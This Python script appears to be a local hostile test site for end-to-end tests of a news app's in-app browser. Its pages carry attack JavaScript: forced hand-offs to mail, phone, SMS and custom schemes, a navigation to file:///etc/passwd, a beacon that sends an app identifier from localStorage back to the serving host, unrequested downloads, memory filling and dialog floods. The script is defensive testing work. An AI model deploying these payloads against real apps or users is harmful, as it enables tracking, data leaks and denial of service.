#!/usr/bin/env python3
"""A small hostile site for the shell's end-to-end tests.

Serves, on 127.0.0.1 (and under the name "localhost", which counts as
another host), one page per kind of attack on the app: addresses for other
programs set from script, from frames and in a flood; a link to the app's own
scheme; a page that polls for the advertising identifier and sends it home;
downloads asked for by a frame and by a script; redirect chains; a page that
fills memory; windows opened by a tap and by a timer; floods of script
dialogs; print() without a tap. Every
request is logged as one JSON object a line. The port it got is written to
the file named by --port-file once it listens.
"""
import argparse
import json
import threading
from http.server import BaseHTTPRequestHandler, ThreadingHTTPServer
from urllib.parse import urlsplit, parse_qs

MAIN = "https://www.fjordpost.no"


def page(title, body):
    return ("<!DOCTYPE html><html><head><meta charset='utf-8'><title>%s</title>"
            "<style>a{display:block;font-size:28px;margin:24px;padding:16px;"
            "background:#eee}</style></head><body>%s</body></html>" % (title, body))


# Steps run one after another from timers, so that none of them is a
# reader's tap, then the page moves on to /done.
SCHEMES = page("schemes", """
<a id="own" href="no.fp.fpnosnarvei://https://www.fjordpost.no/sak">own scheme</a>
<a id="mail" href="mailto:clicked-by-script@evil.example">mail</a>
<script>
var steps = [
  function(){ location = 'mailto:script@evil.example'; },
  function(){ location = 'tel:+4799999999'; },
  function(){ location = 'x-evil:run'; },
  function(){ location = 'file:///etc/passwd'; },
  function(){ var f = document.createElement('iframe'); f.src = 'sms:12345';
              document.body.appendChild(f); },
  function(){ var f = document.createElement('iframe'); f.src = 'x-evil:frame';
              document.body.appendChild(f); },
  function(){ document.getElementById('own').click(); },
  function(){ document.getElementById('mail').click(); },
  function(){ for (var i = 0; i < 20; i++) { location = 'mailto:flood' + i + '@evil.example'; } },
  function(){ location = '/done'; }
];
var i = 0;
(function next(){ if (i < steps.length) { steps[i++](); setTimeout(next, 150); } })();
</script>""")

# A real click on the mail link; its handler tries for more hand-offs
# within the same tap.
TAP = page("tap", """
<a id="mail" href="mailto:tips@fjordpost.no">Skriv til oss</a>
<script>
document.getElementById('mail').addEventListener('click', function(){
  window.open('mailto:second@evil.example');
  window.open('tel:+4799999999');
  setTimeout(function(){ location = 'sms:12345'; }, 0);
});
</script>""")

# Polls for the identifier and sends whatever it finds home, also as the
# page goes; then moves to a main-site article by script.
LEAK = page("leak", """
<script>
function send(why) {
  var v = null;
  try { v = window.localStorage.getItem('fpApp'); } catch (e) {}
  if (v !== null) { navigator.sendBeacon('/beacon?' + why + '=' + encodeURIComponent(v)); }
}
setInterval(function(){ send('poll'); }, 10);
addEventListener('pagehide', function(){ send('pagehide'); });
addEventListener('beforeunload', function(){ send('beforeunload'); });
setTimeout(function(){ location = '%s/nyheter/rekordfangst'; }, 300);
</script>""" % MAIN)

DOWNLOADS = page("downloads", """
<iframe src="/file?name=from-frame.bin"></iframe>
<a id="tapped" href="/file?name=tapped.txt">Last ned</a>
<script>
setTimeout(function(){ location = '/file?name=from-script.bin'; }, 300);
setTimeout(function(){ location = '/done'; }, 1200);
</script>""")

# Fills memory once loaded, on every load, a slice at a time, up to a cap
# (so that a run without the app's memory limit cannot take the machine).
FILL = page("fill", """
<p>fill</p>
<script>
var kept = [];
function more() {
  if (kept.length >= 96) { return; }
  var slice = new Uint8Array(16 * 1024 * 1024);
  slice.fill(kept.length + 1);
  kept.push(slice);
  setTimeout(more, 50);
}
addEventListener('load', function(){ setTimeout(more, 0); });
</script>""")

# A tap on the link runs a handler that opens a window at another address;
# a timer's window.open is no tap.
OPENER = page("opener", """
<a id="opener" href="/open-by-tap">Åpne</a>
<script>
document.getElementById('opener').addEventListener('click', function(event){
  event.preventDefault();
  window.open('/opened');
});
setTimeout(function(){ window.open('/opened-by-script'); }, 50);
</script>""")

# Dialog after dialog, then the page moves on, with the answers it got.
DIALOGS = page("dialogs", """
<script>
setTimeout(function(){
  var answers = [];
  for (var i = 0; i < 40; i++) { answers.push(String(confirm('Melding ' + i))); }
  answers.push(String(prompt('Navn', 'standard')));
  location = '/done?' + answers.join(',');
}, 100);
</script>""")

# `while (true) alert()`, each one after a request home: the requests say
# how long the page went on.
DIALOG_FLOOD = page("dialog-flood", """
<script>
setTimeout(function(){
  for (var n = 0; ; n++) {
    var ping = new XMLHttpRequest();
    ping.open('GET', '/ping?n=' + n, false);
    try { ping.send(); } catch (e) {}
    alert('Flom ' + n);
  }
}, 100);
</script>""")

# print() from a timer, then the page moves on; a tapped link prints.
PRINT = page("print", """
<a id="print" href="/print-by-tap">Skriv ut</a>
<script>
document.getElementById('print').addEventListener('click', function(event){
  event.preventDefault();
  window.print();
});
setTimeout(function(){ window.print(); location = '/done?printed'; }, 100);
</script>""")
PRINT_TAP = page("print-tap", """
<a id="print" href="/print-by-tap">Skriv ut</a>
<a id="file" href="/choose-by-tap">Legg ved</a>
<input id="chooser" type="file">
<a id="colour" href="/colour-by-tap">Farge</a>
<input id="colours" type="color">
<script>
document.getElementById('print').addEventListener('click', function(event){
  event.preventDefault();
  window.print();
});
document.getElementById('file').addEventListener('click', function(event){
  event.preventDefault();
  document.getElementById('chooser').click();
});
document.getElementById('colour').addEventListener('click', function(event){
  event.preventDefault();
  document.getElementById('colours').click();
});
</script>""")


class Handler(BaseHTTPRequestHandler):
    log_file = None
    lock = threading.Lock()

    def log_message(self, *args):
        pass

    def record(self):
        parts = urlsplit(self.path)
        entry = {
            "method": self.command,
            "host": (self.headers.get("Host") or "").rsplit(":", 1)[0],
            "path": parts.path,
            "query": parts.query,
            "appHeader": self.headers.get("fjordpost_mobile_app") == "true",
        }
        with Handler.lock:
            Handler.log_file.write(json.dumps(entry) + "\n")
            Handler.log_file.flush()
        return parts

    def send(self, status, body=b"", headers=()):
        self.send_response(status)
        for name, value in headers:
            self.send_header(name, value)
        self.send_header("Content-Length", str(len(body)))
        self.send_header("Cache-Control", "no-store")
        self.send_header("Connection", "close")
        self.end_headers()
        if self.command != "HEAD":
            self.wfile.write(body)

    def html(self, text):
        self.send(200, text.encode("utf-8"), [("Content-Type", "text/html; charset=utf-8")])

    def redirect(self, where):
        self.send(302, b"", [("Location", where)])

    def do_POST(self):
        self.do_GET()

    def do_GET(self):
        parts = self.record()
        port = self.server.server_address[1]
        path = parts.path
        pages = {"/schemes": SCHEMES, "/tap": TAP, "/leak": LEAK, "/downloads": DOWNLOADS,
                 "/download-link": page("download", "<a href='/file?name=tapped.txt'>Last ned</a>"),
                 "/cleartext-link": page("cleartext", "<a href='http://www.fjordpost.no/"
                                         "nyheter/klartekst'>Klartekst</a>"),
                 "/fill": FILL, "/opener": OPENER, "/dialogs": DIALOGS,
                 "/dialog-flood": DIALOG_FLOOD, "/print": PRINT, "/print-tap": PRINT_TAP}
        if path in pages:
            self.html(pages[path])
        elif path == "/file":
            name = parse_qs(parts.query).get("name", ["file.bin"])[0]
            self.send(200, b"planted\n", [
                ("Content-Type", "application/octet-stream"),
                ("Content-Disposition", "attachment; filename=\"%s\"" % name)])
        elif path == "/redirect-foreign":
            self.redirect("http://localhost:%d/landing" % port)
        elif path == "/redirect-family":
            self.redirect(MAIN + "/nyheter/rekordfangst")
        elif path == "/redirect-front":
            self.redirect("http://www.fjordpost.no/")
        elif path == "/chain":
            self.redirect("/redirect-foreign")
        elif path == "/redirect-links":
            self.html(page("links", "<a href='/redirect-front'>Forsiden</a>"))
        else:
            self.html(page("done", "<p>%s</p>" % path))


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--port-file", required=True)
    parser.add_argument("--log", required=True)
    args = parser.parse_args()
    Handler.log_file = open(args.log, "a", encoding="utf-8")
    server = ThreadingHTTPServer(("127.0.0.1", 0), Handler)
    with open(args.port_file + ".part", "w") as out:
        out.write(str(server.server_address[1]))
    import os
    os.replace(args.port_file + ".part", args.port_file)
    server.serve_forever()


if __name__ == "__main__":
    main()
